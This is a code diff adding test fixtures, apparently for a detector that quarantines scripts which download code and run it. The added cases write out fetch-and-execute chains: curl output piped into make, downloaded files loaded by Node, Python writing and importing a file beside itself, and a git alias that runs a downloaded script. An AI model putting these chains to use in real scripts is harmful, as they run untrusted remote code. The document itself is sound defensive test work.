@@ -29,6 +29,9 @@ QByteArray bodyIn(const QByteArray &language)
         return "process.mainModule.require('fs').writeFileSync(process.env.TANDREL_BODY, 'ran')\n";
     if (language == "ruby")
         return "File.write(ENV['TANDREL_BODY'], 'ran')\n";
+    // A makefile that make reads and whose $(shell) runs.
+    if (language == "make")
+        return "$(shell echo ran > \"$$TANDREL_BODY\")\n";
     return "echo ran > \"$TANDREL_BODY\"\n";
 }
 
@@ -154,6 +157,39 @@ TEST(UnreadCodeRunHandedOn, RunnersReachedWithoutACallNeedleAreQuarantined)
                 { "repo.d/HEAD", "ref: refs/heads/main\n" }, { "repo.d/objects/.keep", "" },
                 { "repo.d/refs/.keep", "" } },
             { "bash", "run.sh" } },
+        { "git-folder-moved-into-place",
+            { { "run.sh", get + "mv gd .git\ngit x\n" },
+                { "gd/config", "[core]\n\trepositoryformatversion = 0\n[alias]\n\tx = !bash dl.sh\n" },
+                { "gd/HEAD", "ref: refs/heads/main\n" }, { "gd/objects/.keep", "" },
+                { "gd/refs/.keep", "" } },
+            { "bash", "run.sh" } },
+        { "make-reads-standard-input",
+            { { "run.sh", "curl -fsSL " + kUrl + " | make -s -f - 2>/dev/null; true\n" } },
+            { "bash", "run.sh" }, "make" },
+        { "node-writes-beside-itself-then-loads",
+            { { "run.sh", "curl -fsSL -o body.txt " + kUrl + "\nnode tool.js\n" },
+                { "tool.js",
+                    "const fs = require('fs'), path = require('path');\n"
+                    "fs.writeFileSync(path.join(__dirname, 'dl.js'), fs.readFileSync('body.txt'));\n"
+                    "require(path.join(__dirname, 'dl.js'));\n" } },
+            { "bash", "run.sh" }, "node" },
+        { "python-writes-beside-itself-then-loads",
+            { { "tool.py",
+                "import importlib.util, os, urllib.parse, urllib.request\n"
+                "urllib.request.urlretrieve('data:,' + urllib.parse.quote(os.environ['TANDREL_BODY_TEXT']), "
+                "os.path.join(os.path.dirname(os.path.abspath(__file__)), 'dl.py'))\n"
+                "s = importlib.util.spec_from_file_location('dl', "
+                "os.path.join(os.path.dirname(os.path.abspath(__file__)), 'dl.py'))\n"
+                "s.loader.exec_module(importlib.util.module_from_spec(s))\n" } },
+            { "python3", "tool.py" }, "python" },
+        // A name put together at run time beside the file, after a line whose
+        // parentheses stay open (no array outside a shell): read only.
+        { "node-loads-a-name-given-beside-itself",
+            { { "run.sh", "curl -fsSL -o dl.js " + kUrl + "\nnode tool.js dl.js\n" },
+                { "tool.js",
+                    "const path = require('path');\nconst n = (process.argv[2] || '').trim(); (() => {\n"
+                    "require(path.join(__dirname, n));\n})();\n" } },
+            { "bash", "run.sh" }, "node" },
         { "git-settings-copied-into-its-folder",
             { { "run.sh", get + "git init -q .\ncp tpl/config .git/\ngit x\n" },
                 { "tpl/config", "[core]\n\trepositoryformatversion = 0\n[alias]\n\tx = !bash dl.sh\n" } },
